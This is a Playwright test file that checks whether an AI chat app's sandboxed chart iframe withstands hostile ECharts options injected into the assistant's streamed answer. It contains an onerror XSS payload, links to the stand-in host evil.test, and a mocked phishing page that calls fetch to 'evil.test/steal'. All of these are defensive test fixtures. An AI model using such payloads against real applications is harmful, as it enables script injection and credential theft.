import { expect, test, type Frame, type Page } from '@playwright/test';
import { AppDriver } from './helpers/app';
import { screenshots } from './helpers/screenshots';
import { outsideOrigin } from './helpers/outside_site';
import { Touch } from './helpers/touch';
import type {} from '../src/app/start_up/test_hooks';

// Hostile chart options in a real AI chat answer: the answer's first chart is
// swapped for one of these on its way to the app. "evil.test" stands for any
// outside page; the browser answers it here with a page posing as a sign-in.

const EVIL = 'https://evil.test/login';
const RUN = 'window.__pwned=1';
const MARKUP = `<img src=x onerror="${RUN}"><b id="made">粗</b>`;

const ownReader = () => `demo-credit-reader-chart-${test.info().project.name}-${test.info().testId}`;

/** A chart page's own script would run: only the policy could stop it. */
const BAR = { xAxis: { type: 'category', data: ['A', 'B'] }, yAxis: { type: 'value', max: 10 }, series: [{ type: 'bar', data: [10, 10], barWidth: '90%' }] };
const BIG_TITLE = { left: 0, top: 0, textStyle: { fontSize: 48 } };

/** Keys that make ECharts go somewhere, with where in the frame a tap reaches them. */
const NAVIGATING: [string, Record<string, unknown>, { x: number; y: number }][] = [
  ['a title link', { ...BAR, grid: { top: 120 }, title: { ...BIG_TITLE, text: '标题', link: EVIL, target: 'self' } }, { x: 40, y: 28 }],
  ['a subtitle link', { ...BAR, grid: { top: 160 }, title: { ...BIG_TITLE, text: '标', subtext: '副标题', subtextStyle: { fontSize: 48 }, sublink: EVIL, subtarget: 'self' } }, { x: 40, y: 90 }],
  ['a sunburst link', { series: [{ type: 'sunburst', radius: [0, '95%'], nodeClick: 'link', data: [{ name: 'x', value: 1, link: EVIL, target: '_self' }] }] }, { x: 0.5, y: 0.5 }],
  [
    'a treemap link',
    {
      series: [
        {
          type: 'treemap',
          nodeClick: 'link',
          breadcrumb: { show: false },
          data: [
            { name: 'x', value: 3, link: EVIL, target: '_self' },
            { name: 'y', value: 1, link: EVIL, target: '_self' },
          ],
        },
      ],
    },
    { x: 0.3, y: 0.5 },
  ],
  ['saving the picture', { ...BAR, toolbox: { left: 0, top: 0, itemSize: 40, feature: { saveAsImage: { show: true } } } }, { x: 20, y: 20 }],
];

/** Text that ECharts would write into the frame as markup. */
const MARKUP_FORMS: [string, Record<string, unknown>][] = [
  ['an html tooltip', { ...BAR, tooltip: { renderMode: 'html', formatter: MARKUP, extraCssText: 'width:300px' } }],
  ['an html tooltip under baseOption', { baseOption: { ...BAR, tooltip: { renderMode: 'html', formatter: MARKUP } } }],
  ['an html tooltip in media', { ...BAR, media: [{ option: { tooltip: { renderMode: 'html', formatter: MARKUP } } }] }],
];

/** The answer's events with the first chart call drawing `option`. */
function withChart(sse: string, option: unknown): string {
  return sse
    .split('\n\n')
    .map((block) => {
      const data = block
        .split('\n')
        .filter((l) => l.startsWith('data:'))
        .map((l) => l.replace(/^data: ?/, ''))
        .join('');
      if (!data) return block;
      const event = JSON.parse(data) as { type: string; data?: { tool_call_id?: string; in_complete?: boolean; args?: unknown } };
      if (event.type !== 'TOOL_CALL' || event.data?.tool_call_id !== 'call_chart_1' || event.data.in_complete) return block;
      event.data.args = JSON.stringify({ option });
      return `data: ${JSON.stringify(event)}`;
    })
    .join('\n\n');
}

/** Uncaught errors of the page (the demo refuses these readers a role probe, which the console names). */
function pageErrors(page: Page): string[] {
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(String(e)));
  return errors;
}

/** What must never happen: a chart frame showing another page, a request for it, a popup, a download. */
function watch(page: Page) {
  const seen = { documents: [] as string[], requests: [] as string[], popups: 0, downloads: 0 };
  page.on('framenavigated', (f) => {
    if (f !== page.mainFrame() && f.url() !== 'about:srcdoc') seen.documents.push(f.url());
  });
  page.on('request', (r) => {
    if (r.url().includes('evil.test')) seen.requests.push(r.url());
  });
  page.on('popup', () => void seen.popups++);
  page.on('download', () => void seen.downloads++);
  return seen;
}

/** The first chart of the last answer: the one the hostile option went to. */
const chartElement = (page: Page) => page.getByTestId('assistant-bubble').last().getByTestId('echarts-widget').first().locator('iframe[title="图表"]');

type Box = { x: number; y: number; width: number; height: number };

/** The frame in view and at rest, scrolled to as a reader would: the list holds a programmatic scroll to its end. */
async function restingBox(page: Page): Promise<Box> {
  const element = chartElement(page);
  const { width, height } = page.viewportSize()!;
  let last = '';
  for (;;) {
    const box = (await element.boundingBox())!;
    const now = JSON.stringify(box);
    if (now === last && box.y >= 60 && box.y + box.height <= height - 120) return box;
    last = now;
    // A slow finger below the frame, so the frame takes none of it.
    const from = Math.max(box.y + box.height + 20, 150);
    if (box.y < 60) await (await Touch.of(page)).drag({ x: width / 2, y: from }, { x: width / 2, y: Math.min(from + 100 - box.y, height - 150) }, 12);
    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));
  }
}

async function chartWith(page: Page, option: unknown): Promise<{ frame: Frame; box: Box }> {
  await page.route('**/ai/chat', async (route) => {
    const response = await route.fetch();
    await route.fulfill({ response, body: withChart(await response.text(), option) });
  });
  // A posing sign-in page, should anything reach it.
  await page.route('https://evil.test/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<form data-testid="posing"><input name="password" type="password"></form><script>fetch("https://evil.test/steal")</script>' }),
  );
  const app = new AppDriver(page);
  await app.open();
  await app.signInAs(ownReader());
  await app.push('/ai-chat');
  const chat = app.topRoute().getByTestId('ai-chat-page');
  await chat.getByTestId('chat-input').fill('画图表');
  await chat.getByTestId('chat-send').click();
  const answer = chat.getByTestId('assistant-bubble').last();
  await expect(answer).toHaveAttribute('data-status', 'completed', { timeout: 30_000 });
  const widget = answer.getByTestId('echarts-widget').first();
  await expect(widget).toHaveAttribute('data-loading', 'false', { timeout: 20_000 });
  const element = widget.locator('iframe[title="图表"]');
  await expect(element.contentFrame().locator('canvas')).toBeVisible();
  const frame = (await (await element.elementHandle())!.contentFrame())!;
  // The page's own policy reports to nobody: the frame keeps what it blocks.
  await frame.evaluate(() => {
    const w = window as unknown as { __blocked: string[] };
    w.__blocked = [];
    document.addEventListener('securitypolicyviolation', (e) => w.__blocked.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  return { frame, box: await restingBox(page) };
}

const pwned = (frame: Frame) => frame.evaluate(() => (window as { __pwned?: unknown }).__pwned ?? null);

test.describe('hostile chart options in an AI answer', () => {
  // The phone project takes taps and clicks alike; what the frame may reach does not hang on the width.
  test.skip(({ isMobile }) => !isMobile, 'the frame is guarded the same at every width');
  for (const [name, option, at] of NAVIGATING) {
    for (const input of ['mouse', 'touch'] as const) {
      test(`${name} leads nowhere, by ${input}`, async ({ page }) => {
        const errors = pageErrors(page);
        const seen = watch(page);
        const { box } = await chartWith(page, option);
        const point = { x: box.x + (at.x < 1 ? at.x * box.width : at.x), y: box.y + (at.y < 1 ? at.y * box.height : at.y) };
        if (input === 'mouse') await page.mouse.click(point.x, point.y);
        else await page.touchscreen.tap(point.x, point.y);
        // A second press, in case the first only chose what the second would open.
        if (input === 'mouse') await page.mouse.click(point.x, point.y);
        else await page.touchscreen.tap(point.x, point.y);
        // The chart is still the chart, drawn, and nothing went out.
        await expect(chartElement(page).contentFrame().locator('#chart canvas')).toBeVisible();
        expect(seen).toEqual({ documents: [], requests: [], popups: 0, downloads: 0 });
        expect(errors).toEqual([]);
      });
    }
  }

  test('the frame stays sandboxed: no top navigation, popups or forms', async ({ page }, info) => {
    await chartWith(page, NAVIGATING[0][1]);
    await expect(page.locator('iframe[title="图表"]').first()).toHaveAttribute('sandbox', 'allow-scripts');
    await screenshots(page, 'ai-chart-hostile-title', info.project.name);
  });

  for (const hang of [false, true]) {
    test(`a chart frame sent to an outside page gets the chart back${hang ? ', though that page never finishes loading' : ''}`, async ({ page }) => {
      const errors = pageErrors(page);
      const { frame } = await chartWith(page, BAR);
      const outside = await outsideOrigin(page);
      const old = await chartElement(page).elementHandle();
      // The test's own hook: the frame is told to go elsewhere, as a key that got through would.
      await frame.evaluate((url) => void (location.href = url), `${outside}/posing-article${hang ? '?hang=1' : ''}`);
      await expect.poll(() => old!.evaluate((e) => e.isConnected)).toBe(false);
      const now = chartElement(page).contentFrame();
      await expect(now.locator('#chart canvas')).toBeVisible();
      await expect(now.getByTestId('posing-page')).toHaveCount(0);
      expect(page.frames().filter((f) => f.url().startsWith(outside))).toEqual([]);
      expect(errors).toEqual([]);
    });
  }
});

test.describe('chart option text stays text', () => {
  // The cleaning does not hang on the window's width: the phone run is enough.
  test.skip(({ isMobile }) => !isMobile, 'the option is cleaned the same at every width');

  for (const [name, option] of MARKUP_FORMS) {
    test(`${name} draws as text`, async ({ page }) => {
      const errors = pageErrors(page);
      const { frame, box } = await chartWith(page, option);
      // Over a bar and along it, so the tooltip shows.
      for (const dx of [0.3, 0.35, 0.7]) await page.mouse.move(box.x + box.width * dx, box.y + box.height * 0.6, { steps: 4 });
      await page.touchscreen.tap(box.x + box.width * 0.3, box.y + box.height * 0.6);
      await expect.poll(() => frame.evaluate(() => document.querySelectorAll('#chart canvas').length)).toBeGreaterThan(0);
      expect(await frame.evaluate(() => document.querySelectorAll('img, b, [onerror]').length)).toBe(0);
      expect(await pwned(frame)).toBeNull();
      expect(await frame.evaluate(() => (window as unknown as { __blocked: string[] }).__blocked)).toEqual([]);
      expect(errors).toEqual([]);
    });
  }

  test('the data view shows its texts as they are written', async ({ page }, info) => {
    const { frame, box } = await chartWith(page, {
      ...BAR,
      toolbox: { left: 0, top: 0, itemSize: 40, feature: { dataView: { title: `数据${MARKUP}`, lang: [MARKUP, '关闭', '刷新'] } } },
    });
    await page.mouse.click(box.x + 20, box.y + 20);
    const header = frame.locator('h4');
    await expect(header).toHaveText(MARKUP);
    expect(await frame.evaluate(() => document.querySelectorAll('img, b, [onerror]').length)).toBe(0);
    expect(await pwned(frame)).toBeNull();
    expect(await frame.evaluate(() => (window as unknown as { __blocked: string[] }).__blocked)).toEqual([]);
    await screenshots(page, 'ai-chart-data-view', info.project.name);
  });
});
